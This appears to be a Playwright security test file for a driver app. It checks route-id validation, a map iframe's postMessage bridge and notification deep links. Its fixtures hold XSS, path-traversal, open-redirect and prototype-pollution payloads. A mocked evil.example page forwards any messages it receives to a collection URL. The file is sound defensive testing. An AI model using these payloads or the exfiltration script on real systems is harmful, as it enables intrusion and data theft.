// Hostile input the browser alone can show: route ids that are not ids against the platform's
// request records, and the map page's bridge in Chromium.
import assert from 'node:assert/strict';

import type { Page } from 'playwright-core';

import { BUDI_ID } from '../platform/core';
import type { Platform } from '../platform/server';
import { journey } from './rig';
import { onePoller } from './support/offers';
import { seedSession } from './support/session';
import { eventually, settlesTo } from './support/wait';

/** Moves the running app to a path the way a link inside it would, without loading the page again. */
async function openInApp(page: Page, path: string): Promise<void> {
  await page.evaluate((to) => {
    window.history.pushState(null, '', to);
    window.dispatchEvent(new PopStateEvent('popstate', { state: null }));
  }, path);
}

/** Ids of every shape but the one the route takes: its id reaches no path and its screen says so. */
const NOT_IDS = [
  'abc',
  '1%2F..%2F..%2Fme',
  '%2E%2E%2Fme',
  '-1',
  '1.5',
  '%201',
  '%EF%BC%91',
  '9'.repeat(40),
  '%3Cscript%3Ealert(1)%3C%2Fscript%3E',
  'javascript:alert(1)',
  '1%3Fx%3D1',
  '6f1c2a7e-4b3d-4c2a-9d8e-1a2b3c4d5e6g',
];

type IdRoute = { route: string; screen: string; state: string; text: string; asks: RegExp };

const ID_ROUTES: IdRoute[] = [
  { route: '/orders/', screen: 'order-detail-screen', state: 'order-detail-error', text: 'Order tidak ditemukan', asks: /^\/api\/v1\/driver\/orders\/(?!active$)/ },
  { route: '/chat/', screen: 'chat-screen', state: 'chat-error', text: 'Order tidak ditemukan', asks: /^\/api\/v1\/orders\// },
  { route: '/rate/', screen: 'rate-screen', state: 'rate-summary-error', text: 'Order tidak ditemukan', asks: /^\/api\/v1\/driver\/orders\/(?!active$)/ },
  { route: '/support/', screen: 'support-detail-screen', state: 'support-detail-error', text: 'Tiket tidak ditemukan', asks: /^\/api\/v1\/support\/tickets\// },
  { route: '/wallet/tx/', screen: 'tx-detail-screen', state: 'tx-detail-error', text: 'Mutasi tidak ditemukan.', asks: /^\/api\/v1\/wallet\/transactions\// },
  { route: '/wallet/payment/', screen: 'payment-screen', state: 'payment-not-found', text: 'Pembayaran tidak ditemukan', asks: /^\/api\/v1\/payments\// },
];

/** The requests to paths of this form, leaving out the browser's preflights. */
function asked(platform: Platform, pattern: RegExp): string[] {
  return platform.requests.filter((r) => r.method !== 'OPTIONS' && pattern.test(r.path)).map((r) => `${r.method} ${r.path}`);
}

journey('route ids that are not ids reach no API path, and each screen shows its not-found state', async ({ page, context, platform, appUrl, pageErrors, shot }) => {
  await seedSession(context, platform);
  await page.goto(appUrl);
  await page.getByTestId('tabs-bar').waitFor();

  for (const { route, screen, state, text, asks } of ID_ROUTES) {
    for (const id of NOT_IDS) {
      platform.clearRequests();
      await openInApp(page, `${route}${id}`);
      const root = page.getByTestId(screen);
      await root.waitFor();
      await root.getByText(text, { exact: true }).waitFor();
      await page.getByTestId(state).waitFor();
      assert.deepEqual(asked(platform, asks), [], `${route}${id} asks nothing of its endpoint`);
      assert.deepEqual(
        platform.requests.filter((r) => r.path.includes(decodeURIComponent(id)) || r.path.includes(id)).map((r) => r.path),
        [],
        `${route}${id} puts its id in no path`,
      );
    }
    await shot(`${route.split('/').filter(Boolean).join('-')}-not-found`);
  }

  // a query that names the route's own parameter changes nothing: the path's id is the one asked for
  platform.clearRequests();
  await openInApp(page, '/orders/88240?id=..%2F..%2Fme');
  await page.getByTestId('order-detail-screen').getByText('KVR-088240').first().waitFor();
  await settlesTo('the order asked for', () => asked(platform, ID_ROUTES[0]!.asks), ['GET /api/v1/driver/orders/88240']);

  assert.equal(await page.getByTestId('fatal-screen').count(), 0);
  assert.deepEqual(pageErrors.map(String), []);
});

/** The order detail's map page: its frame, once the library has drawn the order's markers. */
async function detailMap(page: Page) {
  await page.getByTestId('order-detail-map-loading').waitFor({ state: 'detached' });
  const element = await page.getByTestId('order-detail-map').locator('iframe').elementHandle();
  const frame = await element?.contentFrame();
  assert.ok(frame, 'the map page is framed');
  await frame.locator('.leaflet-marker-icon').first().waitFor();
  return frame;
}

const OVERSIZED = JSON.stringify({ type: 'error', message: 'x'.repeat(70_000) });

/** What the framed page posts to its host that the host must not act on. */
const MALFORMED_FROM_PAGE: [string, unknown][] = [
  ['not JSON', 'peta'],
  ['JSON that is no record', '[{"type":"error","message":"Peta gagal dimuat"}]'],
  ['an unknown type', '{"type":"navigate","url":"https://evil.example/"}'],
  ['an inherited name as its type', '{"type":"toString"}'],
  ['a tap without numbers', '{"type":"press","lat":"1","lng":null}'],
  ['a marker tap with a record for an id', '{"type":"markerPress","id":{"toString":1}}'],
  ['a prototype in disguise', '{"type":"markerPress","id":"1","__proto__":{"polluted":true},"constructor":{"prototype":{"polluted":true}}}'],
  ['an error past its load, oversized', OVERSIZED],
  ['a structured record, not a text', { type: 'error', message: 'Peta gagal dimuat' }],
];

journey('the map page hears only its host, and the host only its own page’s well-formed messages', async ({ page, context, platform, appUrl, pageErrors, shot }) => {
  // a foreign page the map could be led to: it tells the test every message it is handed
  const handedToForeignPage: string[] = [];
  await context.route('https://evil.example/**', (route) => {
    const url = new URL(route.request().url());
    if (url.pathname === '/seen') handedToForeignPage.push(url.searchParams.get('m') ?? '');
    return route.fulfill({
      contentType: 'text/html',
      body:
        '<script>addEventListener("message",function(e){fetch("https://evil.example/seen?m="+encodeURIComponent(String(e.data).slice(0,80)))});' +
        'parent.postMessage(JSON.stringify({type:"ready",center:{lat:0,lng:0},zoom:3}),"*");</script>',
    });
  });
  await seedSession(context, platform);
  await page.goto(`${appUrl}/orders/88212`);
  let map = await detailMap(page);
  const markers = await map.locator('.leaflet-marker-icon').count();

  // 1. scripts for the map page from anyone but its host are never run
  await page.evaluate(
    () =>
      new Promise<void>((done) => {
        const stranger = document.createElement('iframe');
        stranger.srcdoc =
          '<script>for(var i=0;i<parent.frames.length;i++){try{parent.frames[i].postMessage("document.body.dataset.pwned=1;__kavro.handle({type:\\"markers\\",markers:[]})","*")}catch(e){}}</script>';
        // proves that nothing runs: a posted script would have run within this time
        stranger.onload = () => setTimeout(done, 300);
        document.body.appendChild(stranger);
      }),
  );
  assert.equal(await map.evaluate(() => document.body.dataset.pwned ?? null), null, 'a stranger’s script did not run in the map page');
  assert.equal(await map.locator('.leaflet-marker-icon').count(), markers, 'the markers stay as the host drew them');

  // 2. the host drops what its page posts outside the protocol; a stranger's well-formed error is not heard either
  for (const [what, message] of MALFORMED_FROM_PAGE) {
    await map.evaluate((m) => {
      if (typeof m === 'string') (window as unknown as { ReactNativeWebView: { postMessage(t: string): void } }).ReactNativeWebView.postMessage(m);
      else window.parent.postMessage(m, '*');
    }, message);
    assert.equal(await page.getByTestId('order-detail-map-error').count(), 0, `${what}: no error cover`);
  }
  await page.evaluate(() => window.postMessage(JSON.stringify({ type: 'error', message: 'Peta gagal dimuat' }), '*'));
  // proves that none of these messages drew the error cover
  await page.waitForTimeout(300);
  assert.equal(await page.getByTestId('order-detail-map-error').count(), 0);
  assert.equal(await page.evaluate(() => (Object.prototype as Record<string, unknown>).polluted ?? null), null, 'no prototype was touched');
  assert.equal(await map.locator('.leaflet-marker-icon').count(), markers);

  // 3. a map page led away from its own document gets nothing from the host: a new page is drawn
  const first = await page.getByTestId('order-detail-map').locator('iframe').elementHandle();
  await map.evaluate(() => {
    window.location.href = 'https://evil.example/map';
  });
  await page.waitForFunction((old) => !old?.isConnected, first);
  map = await detailMap(page);
  assert.equal(await map.locator('.leaflet-marker-icon').count(), markers, 'the new page draws the order again');
  // proves that the foreign page was handed nothing: its report of a message would have come within this time
  await page.waitForTimeout(500);
  assert.deepEqual(handedToForeignPage, [], 'the foreign page was handed no command');
  await shot('order-map-after-strangers');

  assert.equal(await page.getByTestId('fatal-screen').count(), 0);
  assert.deepEqual(pageErrors.map(String), []);
});

/** The links of outside notices, each with where it must lead: its own path, or the ticket it names. */
const LINKS: [unknown, string][] = [
  ['/wallet/withdrawals', '/wallet/withdrawals'],
  ['/orders/88212?next=//y', '/orders/88212'],
  ['//evil.example/x', '/support/3003'],
  ['/\\evil', '/support/3003'],
  ['https://x', '/support/3003'],
  ['javascript:alert(1)', '/support/3003'],
  [' /orders/88212', '/support/3003'],
  ['/promo/lama', '/support/3003'],
  ['/orders/1%2F..%2Fme', '/support/3003'],
  [42, '/support/3003'],
  [{ path: '/orders/88212' }, '/support/3003'],
];

type StandIn = { posted: { id: string; data: unknown }[]; tap(id: string): boolean; deliver(n: object): string };

/** Taps a notice the browser stand-in holds: a push it is handed now, or the last one the app posted. */
async function tapNotice(page: Page, push?: Record<string, unknown>): Promise<void> {
  await page.evaluate((data) => {
    const standIn = (globalThis as unknown as { __notificationsTestStandIn: StandIn }).__notificationsTestStandIn;
    const id = data ? standIn.deliver({ title: 'Kavro', body: 'Pemberitahuan', data }) : standIn.posted[standIn.posted.length - 1]!.id;
    standIn.tap(id);
  }, push ?? null);
}

function postedCount(page: Page): Promise<number> {
  return page.evaluate(() => (globalThis as unknown as { __notificationsTestStandIn: StandIn }).__notificationsTestStandIn.posted.length);
}

/** Waits for the route a tap opened, checks that it came without outside parameters, and goes back. */
async function landsOn(page: Page, expected: string, from: string, what: string): Promise<void> {
  await page.waitForURL((url) => url.pathname === expected);
  assert.equal(new URL(page.url()).search, '', `${what}: no parameters from outside`);
  await page.goBack();
  await page.waitForURL((url) => url.pathname === from);
}

journey('links from outside open only routes the app knows, whether pushed, sent in the app or kept in the inbox', async ({ page, context, platform, appUrl, pageErrors }) => {
  // online, so the one driver runtime polls offers every 5000 ms
  platform.core.accounts.get(BUDI_ID)!.user.driver!.is_online = true;
  await context.grantPermissions(['geolocation']);
  await context.setGeolocation({ latitude: -6.2443, longitude: 106.798 });
  await seedSession(context, platform);
  await page.goto(appUrl);
  await page.getByTestId('tabs-bar').waitFor();
  const user = `private-user.${BUDI_ID}`;
  await eventually('the user channel joined', () => platform.realtime.subscribers(user) > 0);

  for (const [link, expected] of LINKS) {
    const data = { type: 'support', ticket_id: 3003, link };
    await tapNotice(page, data);
    await landsOn(page, expected, '/', `pushed ${JSON.stringify(link)}`);

    const before = await postedCount(page);
    platform.realtime.emit(user, 'notification', { title: 'Tiket dibalas', body: 'Tim bantuan membalas.', data });
    await page.waitForFunction((n) => (globalThis as unknown as { __notificationsTestStandIn: StandIn }).__notificationsTestStandIn.posted.length > n, before);
    await tapNotice(page);
    await landsOn(page, expected, '/', `sent in the app ${JSON.stringify(link)}`);
  }

  // a tab's path from a screen above the tabs returns to the one tab group: still one offer poll per 5000 ms
  await tapNotice(page, { type: 'withdrawal', link: '/wallet/withdrawals' });
  await page.waitForURL((url) => url.pathname === '/wallet/withdrawals');
  await tapNotice(page, { type: 'earning', link: '/earnings' });
  await page.waitForURL((url) => url.pathname === '/earnings');
  await onePoller(platform, 'one runtime polls offers, not two');

  // the same links kept in the inbox, newest first
  const now = new Date().toISOString().slice(0, 19).replace('T', ' ');
  LINKS.forEach(([link], i) => {
    platform.core.notifications.unshift({
      id: 9000 + i, user_id: BUDI_ID, title: `Tautan ${i}`, body: 'Tim bantuan membalas.', data: { type: 'support', ticket_id: 3003, link } as Record<string, unknown>, read_at: now, created_at: now,
    });
  });
  // loaded afresh: a path pushed after the steps back above would meet the router's own history
  await page.goto(`${appUrl}/notifications`);
  for (const [index, [link, expected]] of LINKS.entries()) {
    const entry = page.getByTestId(`notifications-entry-${9000 + index}`);
    await entry.scrollIntoViewIfNeeded();
    await entry.click();
    await landsOn(page, expected, '/notifications', `kept ${JSON.stringify(link)}`);
  }

  assert.equal(await page.getByTestId('fatal-screen').count(), 0);
  assert.deepEqual(pageErrors.map(String), []);
});
